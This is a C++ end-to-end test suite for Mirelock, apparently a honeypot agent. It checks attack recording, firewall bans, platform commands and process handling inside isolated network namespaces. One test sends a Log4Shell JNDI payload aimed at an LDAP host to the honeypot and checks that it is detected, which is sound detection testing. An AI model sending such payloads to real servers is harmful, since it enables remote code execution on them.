// The whole product: the real executable enrolled with the platform simulator and running as
// the agent in a network namespace of its own, attacked from a second namespace over a veth
// pair, so that its nftables bans are real and the machine's own firewall is never touched.
// Root only (skipped elsewhere); the simulator listens on the agent namespace's loopback.
#include <thread>

#include "e2e_fixture.h"

namespace mirelock::testing {
namespace {

using namespace std::chrono_literals;
using nlohmann::json;
using platformsim::Arrival;

class AgentE2ETest : public AgentE2EFixture {};

TEST_F(AgentE2ETest, AttackIsStoredBannedReportedAndAcknowledged) {
  ASSERT_NO_FATAL_FAILURE(enrol());
  auto agent = startAgent();
  ASSERT_FALSE(HasFailure()) << agent->out() << agent->err();

  // Heartbeat (stream or REST) and version report come without any attack.
  EXPECT_TRUE(sim_->WaitFor(
      [](const Arrival& a) {
        return (a.Channel == "stream" && a.Type == "heartbeat") ||
               (a.Channel == "http" && a.Endpoint == "/v1/agent/heartbeat");
      },
      kAgentUp));
  auto version = sim_->WaitForMessage("version_report", 1s);
  ASSERT_TRUE(version);
  EXPECT_EQ(version->JSON["data"], (json{{"agent_id", kAgentID}, {"version", "1.87"}}));

  // An SSH client grabbing the banner.
  auto got = peer().Run([&] { return exchange(kHostV4, 22, "SSH-2.0-OpenSSH_9.2\r\n"); });
  ASSERT_TRUE(got) << "the attacker could not connect";
  EXPECT_TRUE(got->starts_with("SSH-")) << *got;

  auto attack = sim_->WaitFor(
      [](const Arrival& a) {
        return a.Channel == "stream" && a.Type == "attack" &&
               a.JSON["data"].value("source_ip", "") == kPeerV4;
      },
      kEventTimeout);
  ASSERT_TRUE(attack) << agent->out();
  EXPECT_EQ(attack->JSON["data"]["agent_id"], kAgentID);
  EXPECT_EQ(attack->JSON["data"]["target_port"], 22);
  EXPECT_EQ(attack->JSON["data"]["service"], "ssh");

  // Stored, then marked synced by the simulator's acknowledgement.
  EXPECT_TRUE(WaitFor([&] {
    auto row = storedAttack(kPeerV4);
    return row && row->first == 1 && row->second == "ssh";
  })) << "no synced row for the attacker in the store";

  // Banned in the kernel: the attacker's next connection never completes.
  EXPECT_TRUE(WaitFor([&] { return banned(kPeerV4); })) << nftTable();
  EXPECT_FALSE(PeerReaches(kHostV4, 80, 2s));
  const auto list = run({"bans", "list"});
  EXPECT_NE(list.Out.find(std::string("  ") + kPeerV4 + "\n"), std::string::npos) << list.Out;

  // Platform commands, in order: each with its answer and its effect on the host.
  struct Case {
    std::string Type;
    json Data;
    // Checks the answer (nullopt when none is expected).
    std::function<void(const json& answer)> checkAnswer;
    std::function<bool()> effect;
  };
  const auto ok = [](json expected) {
    return [expected](const json& a) {
      EXPECT_EQ(a["type"], "command_response");
      EXPECT_EQ(a["data"]["success"], true) << a.dump();
      for (const auto& [k, v] : expected.items()) EXPECT_EQ(a["data"]["data"][k], v) << a.dump();
    };
  };
  const std::string fleetIP = "203.0.113.9";
  json manyPorts = json::array();
  for (int p = 20001; p <= 21001; ++p) manyPorts.push_back(p);
  const Case cases[] = {
      {"fleet_ban",
       {{"request_id", "r-fleet"},
        {"action", "ban"},
        {"ip", fleetIP},
        {"reason", "seen elsewhere"},
        {"duration", "2h0m0s"},
        {"source_agent", "other-agent"}},
       ok({{"status", "applied"}, {"ip", fleetIP}}),
       [&] { return banned(fleetIP); }},
      {"unban",
       {{"request_id", "r-unban"}, {"ip_address", fleetIP}},
       ok({{"status", "unbanned"}, {"ip", fleetIP}}),
       [&] { return !banned(fleetIP) && banned(kPeerV4); }},
      {"ports_update",
       {{"request_id", "r-ports"}, {"ports", {22, 23, 80, 6379, 8081}}},
       ok({{"ports", 5}, {"listening", 5}, {"failed", 0}}),
       [&] {
         const std::string cfg = readFile(configDir() / "config.yaml");
         return listening(8081) && cfg.find("- 8081") != std::string::npos;
       }},
      {"report_ports",
       {{"request_id", "r-report"}},
       [](const json& a) {
         EXPECT_EQ(a["data"]["success"], true) << a.dump();
         auto started = a["data"]["data"]["trap_started"];
         ASSERT_TRUE(started.is_array()) << a.dump();
         EXPECT_NE(std::find(started.begin(), started.end(), 8081), started.end()) << a.dump();
       },
       [] { return true; }},
      // One port more than the bound: refused whole, and the answer says so. (Small enough that
      // the agent's log line of it fits the output pipe, which this test does not read.)
      {"ports_update",
       {{"request_id", "r-ports-many"}, {"ports", manyPorts}},
       [](const json& a) {
         EXPECT_EQ(a["data"]["success"], false) << a.dump().substr(0, 500);
         EXPECT_EQ(a["data"]["error"], "too many ports: 1001 (at most 1000)");
       },
       [&] {
         const std::string cfg = readFile(configDir() / "config.yaml");
         return listening(8081) && cfg.find("- 8081") != std::string::npos &&
                cfg.find("- 21001") == std::string::npos;
       }},
      {"config_update",
       {{"tarpit_delay_seconds", 2}},
       nullptr,
       [&] {
         const std::string cfg = readFile(configDir() / "config.yaml");
         return cfg.find("delay: 2s") != std::string::npos &&
                cfg.find("enabled: true") != std::string::npos;
       }},
      {"firewall_status_request",
       {{"request_id", "r-status"}},
       [](const json& a) {
         EXPECT_EQ(a["type"], "firewall_status_response");
         EXPECT_TRUE(a["data"]["status"].is_object()) << a.dump();
       },
       [] { return true; }},
      {"clear_all_bans",
       {{"request_id", "r-clear"}},
       [](const json& a) {
         EXPECT_EQ(a["data"]["success"], true) << a.dump();
         EXPECT_GE(a["data"]["data"]["cleared"].get<int>(), 1) << a.dump();
       },
       [&] { return !banned(kPeerV4); }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Type);
    if (c.checkAnswer) {
      auto a = pushForAnswer(c.Type, c.Data);
      ASSERT_TRUE(a) << "no answer";
      c.checkAnswer(a->JSON);
    } else {
      ASSERT_EQ(sim_->Push(c.Type, c.Data), 1u);
    }
    EXPECT_TRUE(WaitFor(c.effect)) << nftTable();
  }

  agent->Signal(SIGTERM);
  const auto r = agent->Wait();
  EXPECT_EQ(r.ExitStatus, 0) << r.Out << r.Err;
  EXPECT_NE(r.Out.find("\n→ Shutting down gracefully...\n"), std::string::npos) << r.Out;
  EXPECT_FALSE(std::filesystem::exists(pidFile()));
}

TEST_F(AgentE2ETest, StatusAndStopOfARunningAgent) {
  ASSERT_NO_FATAL_FAILURE(enrol());
  auto agent = startAgent("--fg");
  ASSERT_FALSE(HasFailure()) << agent->out() << agent->err();
  const std::string pid = std::to_string(agent->pid());
  EXPECT_EQ(readFile(pidFile()), pid);

  const auto status = run({"status"});
  EXPECT_EQ(status.ExitStatus, 0);
  EXPECT_TRUE(status.Out.starts_with("Status: ● Running (PID " + pid + ")\n")) << status.Out;
  EXPECT_NE(status.Out.find("  Ports:    4 monitored\n"), std::string::npos) << status.Out;

  const auto stop = run({"stop"});
  EXPECT_EQ(stop.ExitStatus, 0) << stop.Err;
  EXPECT_EQ(stop.Out, "✓ Mirelock stopped (PID " + pid + ")\n");
  const auto r = agent->Wait();
  EXPECT_EQ(r.ExitStatus, 0) << r.Out << r.Err;
  EXPECT_NE(r.Out.find("Shutting down gracefully..."), std::string::npos);
  EXPECT_FALSE(std::filesystem::exists(pidFile()));
  EXPECT_FALSE(listening(22));
}

TEST_F(AgentE2ETest, SecondStartOfTheSameConfigurationFailsAtOnce) {
  ASSERT_NO_FATAL_FAILURE(enrol());
  auto agent = startAgent();
  ASSERT_FALSE(HasFailure()) << agent->out() << agent->err();
  const std::string pid = std::to_string(agent->pid());
  const auto after = sim_->LastSeq();

  const auto t0 = std::chrono::steady_clock::now();
  const auto second = run({"start", "--foreground"});
  const auto took = std::chrono::steady_clock::now() - t0;
  EXPECT_EQ(second.ExitStatus, 1) << second.Out;
  EXPECT_EQ(second.Err,
            "Error: Mirelock is already running with this configuration (PID " + pid + ")\n");
  EXPECT_EQ(second.Out.find("Starting Mirelock"), std::string::npos) << second.Out;
  EXPECT_LT(took, 20s);
  // Before registration: the platform heard nothing from the second process.
  EXPECT_EQ(arrivalsText(after).find("/v1/agent/register"), std::string::npos)
      << arrivalsText(after);
  EXPECT_EQ(readFile(pidFile()), pid);

  // The first agent is untouched and still the one that status and stop find.
  const auto status = run({"status"});
  EXPECT_TRUE(status.Out.starts_with("Status: ● Running (PID " + pid + ")\n")) << status.Out;
  EXPECT_TRUE(listening(6379));
  const auto stop = run({"stop"});
  EXPECT_EQ(stop.Out, "✓ Mirelock stopped (PID " + pid + ")\n") << stop.Err;
  EXPECT_EQ(agent->Wait().ExitStatus, 0);
  EXPECT_FALSE(std::filesystem::exists(pidFile()));
}

TEST_F(AgentE2ETest, AgentRemovesOnlyItsOwnPIDFileAsItExits) {
  ASSERT_NO_FATAL_FAILURE(enrol());
  auto agent = startAgent();
  ASSERT_FALSE(HasFailure()) << agent->out() << agent->err();
  // Another process's ID in the file by the time the agent ends: that file is not the agent's.
  std::ofstream(pidFile(), std::ios::trunc) << "1";
  agent->Signal(SIGTERM);
  EXPECT_EQ(agent->Wait().ExitStatus, 0);
  EXPECT_EQ(readFile(pidFile()), "1");
}

TEST_F(AgentE2ETest, ExitCommandEndsTheProcessWithStatusZero) {
  ASSERT_NO_FATAL_FAILURE(enrol());
  auto agent = startAgent();
  ASSERT_FALSE(HasFailure()) << agent->out() << agent->err();
  auto a = pushForAnswer("exit", {{"request_id", "r-exit"}, {"reason", "e2e"}});
  ASSERT_TRUE(a) << arrivalsText(0) << agent->Wait().Err;
  EXPECT_EQ(a->JSON["data"]["data"]["status"], "exiting");
  const auto r = agent->Wait();
  EXPECT_EQ(r.ExitStatus, 0) << r.Out << r.Err;
}

TEST_F(AgentE2ETest, AttacksWhileThePlatformIsDownAreKeptAndDeliveredWhenItReturns) {
  ASSERT_NO_FATAL_FAILURE(enrol());
  auto agent = startAgent();
  ASSERT_FALSE(HasFailure()) << agent->out() << agent->err();
  const std::uint16_t port = sim_->port();
  sim_->Stop();

  auto got = peer().Run([&] { return exchange(kHostV4, 6379, "AUTH hunter2\r\n"); });
  ASSERT_TRUE(got) << "the attacker could not connect";
  // The ban does not wait for the platform; the record waits in the store.
  EXPECT_TRUE(WaitFor([&] { return banned(kPeerV4); })) << nftTable();
  EXPECT_TRUE(WaitFor([&] {
    auto row = storedAttack(kPeerV4);
    return row && row->first == 0;
  }));

  // The platform comes back at the same address.
  ASSERT_NO_FATAL_FAILURE(restartSimulator(port));
  // Delivered by the next sync pass, over the stream or in a batch (periods of the product:
  // reconnect attempts and a 30 s sync interval).
  const auto delivered = sim_->WaitFor(
      [](const Arrival& a) {
        const bool streamed = a.Channel == "stream" && a.Type == "attack" &&
                              a.JSON["data"].value("source_ip", "") == kPeerV4;
        const bool batched = a.Channel == "http" && a.Endpoint == "/v1/agent/attacks" &&
                             a.Body.find(kPeerV4) != std::string::npos;
        return streamed || batched;
      },
      180s);
  EXPECT_TRUE(delivered) << agent->err();
  EXPECT_TRUE(WaitFor(
      [&] {
        auto row = storedAttack(kPeerV4);
        return row && row->first == 1;
      },
      60s));
  agent->Signal(SIGTERM);
  EXPECT_EQ(agent->Wait().ExitStatus, 0);
}

TEST_F(AgentE2ETest, AStoreDeletedUnderTheRunningAgentKeepsItsUnsyncedRecords) {
  ASSERT_NO_FATAL_FAILURE(enrol());
  auto agent = startAgent();
  ASSERT_FALSE(HasFailure()) << agent->out() << agent->err();
  ASSERT_TRUE(AddPeerSourceRange("203.0.113.0/24"));
  // The platform is away: nothing is acknowledged, every record waits in the store.
  sim_->Stop();
  ASSERT_TRUE(peer().Run([&] { return exchange(kHostV4, 6379, "AUTH hunter2\r\n"); }));
  ASSERT_TRUE(WaitFor([&] {
    auto row = storedAttack(kPeerV4);
    return row && row->first == 0;
  }));

  // The operator removes the store and its journal by hand.
  const auto db = configDir() / "data" / "attacks.db";
  for (const char* suffix : {"", "-wal", "-shm"}) std::filesystem::remove(db.string() + suffix);
  const std::string second = "203.0.113.20";
  ASSERT_TRUE(peer().Run([&] { return attackFrom(second, kHostV4, 6379, "PING\r\n", 0ms); }));

  // The record made before the removal and the one after are both in the file at the path.
  EXPECT_TRUE(WaitFor([&] {
    auto before = storedAttack(kPeerV4);
    auto after = storedAttack(second);
    return before && before->first == 0 && after && after->first == 0;
  }));

  agent->Signal(SIGTERM);
  const auto r = agent->Wait();
  EXPECT_EQ(r.ExitStatus, 0);
  // (The count depends on the fixture's own loopback probes while the platform was away.)
  EXPECT_NE(r.Err.find("Warning: attack store " + db.string() +
                       " was deleted or replaced while in use; opening the file now at that path "
                       "and carrying over "),
            std::string::npos)
      << r.Err;
  // And still there once the agent has stopped.
  auto kept = storedAttack(kPeerV4);
  EXPECT_TRUE(kept && kept->first == 0);
}

TEST_F(AgentE2ETest, DroppedStreamReconnectsAndRefreshesOnce) {
  ASSERT_NO_FATAL_FAILURE(enrol());
  auto agent = startAgent();
  ASSERT_FALSE(HasFailure()) << agent->out() << agent->err();
  // The first fetches of the start-up are over once the listeners are up.
  const auto after = sim_->LastSeq();
  ASSERT_GE(sim_->DropStreams(), 1u);
  EXPECT_TRUE(sim_->WaitFor(
      [](const Arrival& a) {
        return a.Channel == "stream" && a.Type == "connect" && a.Status == 101;
      },
      60s, after));
  const char* refreshed[] = {"/v1/agent/whitelist", "/v1/agent/fleet-bans",
                             "/v1/agent/firewall/rules", "/v1/agent/banners"};
  for (const char* endpoint : refreshed) {
    EXPECT_TRUE(sim_->WaitForRequest("GET", endpoint, 30s, after)) << endpoint;
  }
  // A message round trip later, each was fetched exactly once.
  EXPECT_TRUE(pushForAnswer("report_ports", {{"request_id", "r-after-drop"}}));
  for (const char* endpoint : refreshed) {
    int n = 0;
    for (const auto& a : sim_->Arrivals()) {
      if (a.Seq > after && a.Channel == "http" && a.Method == "GET" && a.Endpoint == endpoint) ++n;
    }
    EXPECT_EQ(n, 1) << endpoint;
  }
  // An interrupt (Ctrl+C) ends the run as termination does.
  agent->Signal(SIGINT);
  const auto r = agent->Wait();
  EXPECT_EQ(r.ExitStatus, 0) << r.Err;
  EXPECT_NE(r.Out.find("\n→ Shutting down gracefully...\n"), std::string::npos) << r.Out;
  EXPECT_FALSE(std::filesystem::exists(pidFile()));
}

// `cve update` is a process of its own: the running agent finds the file it stored and its
// records carry the matches, without a restart.
TEST_F(AgentE2ETest, SignaturesStoredByCveUpdateReachTheRunningAgentsRecords) {
  ASSERT_NO_FATAL_FAILURE(enrol());
  auto agent = startAgent();
  ASSERT_FALSE(HasFailure()) << agent->out() << agent->err();

  const auto update = run({"cve", "update"});
  ASSERT_EQ(update.ExitStatus, 0) << update.Out << update.Err;
  ASSERT_TRUE(std::filesystem::exists(configDir() / "cve_signatures.json"));

  // Attacks from the agent's own loopback are recorded and never banned, so they can be
  // repeated until the agent's next look at the file (every 10 s) has taken it.
  const std::string payload = "GET /?q=${jndi:ldap://198.51.100.7/a} HTTP/1.1\r\nHost: x\r\n\r\n";
  std::optional<Arrival> matched;
  const auto deadline = std::chrono::steady_clock::now() + kAgentUp;
  while (!matched && std::chrono::steady_clock::now() < deadline) {
    const auto after = sim_->LastSeq();
    ASSERT_TRUE(host().Run([&] { return exchange("127.0.0.1", 80, payload, 5s); }))
        << "no connection to the honeypot";
    auto a = sim_->WaitFor(
        [](const Arrival& x) {
          return x.Channel == "stream" && x.Type == "attack" &&
                 x.JSON["data"].value("source_ip", "") == "127.0.0.1";
        },
        kEventTimeout, after);
    ASSERT_TRUE(a) << agent->err();
    if (a->JSON["data"]["cve_matches"].is_array() && !a->JSON["data"]["cve_matches"].empty()) {
      matched = a;
    } else {
      std::this_thread::sleep_for(500ms);  // pacing only; the loop waits for the file's pickup
    }
  }
  ASSERT_TRUE(matched) << agent->err();
  const json& data = matched->JSON["data"];
  ASSERT_EQ(data["cve_matches"].size(), 1u) << data.dump();
  EXPECT_EQ(data["cve_matches"][0]["cve_id"], "CVE-2021-44228");
  EXPECT_NE(data["exploits"].dump().find("Log4Shell"), std::string::npos) << data.dump();
}

TEST_F(AgentE2ETest, InitHandsOverToStart) {
  auto agent = launch({"init", "--code", "e2e0-code-0002"});
  EXPECT_TRUE(agent->WaitForOutput("→ Starting Mirelock agent...\n\n", kAgentUp)) << agent->out();
  // The defaults: the standard profile, the tarpit on.
  EXPECT_TRUE(agent->WaitForOutput(
      "✓ Starting Mirelock\n  Monitoring: 30 ports\n  Tarpit:  enabled (delay: 3s)\n\n", kAgentUp))
      << agent->out();
  EXPECT_TRUE(sim_->WaitForMessage("version_report", kAgentUp));
  EXPECT_TRUE(WaitFor([&] { return listening(22); }, kAgentUp));
  agent->Signal(SIGTERM);
  const auto r = agent->Wait();
  EXPECT_EQ(r.ExitStatus, 0) << r.Err;
  EXPECT_EQ(r.Out.find("Useful commands:"), std::string::npos);
  EXPECT_FALSE(std::filesystem::exists(pidFile()));
}

TEST_F(AgentE2ETest, RegistrationRefusedAsUnauthorisedOpensNoPort) {
  ASSERT_NO_FATAL_FAILURE(enrol());
  sim_->SetResponse("POST", "/v1/agent/register", {.Status = 401, .Body = R"({"error":"no"})"});
  const auto r = run({"start"});
  EXPECT_EQ(r.ExitStatus, 1) << r.Out;
  EXPECT_EQ(
      r.Err.substr(r.Err.rfind("Error: ")),
      "Error: agent error: authentication failed: your token is invalid or expired. Please run "
      "'mirelock init' with a new registration token\n")
      << r.Err;
  EXPECT_FALSE(std::filesystem::exists(pidFile()));
  for (int port : {22, 23, 80, 6379}) EXPECT_FALSE(listening(port)) << port;
}

}  // namespace
}  // namespace mirelock::testing
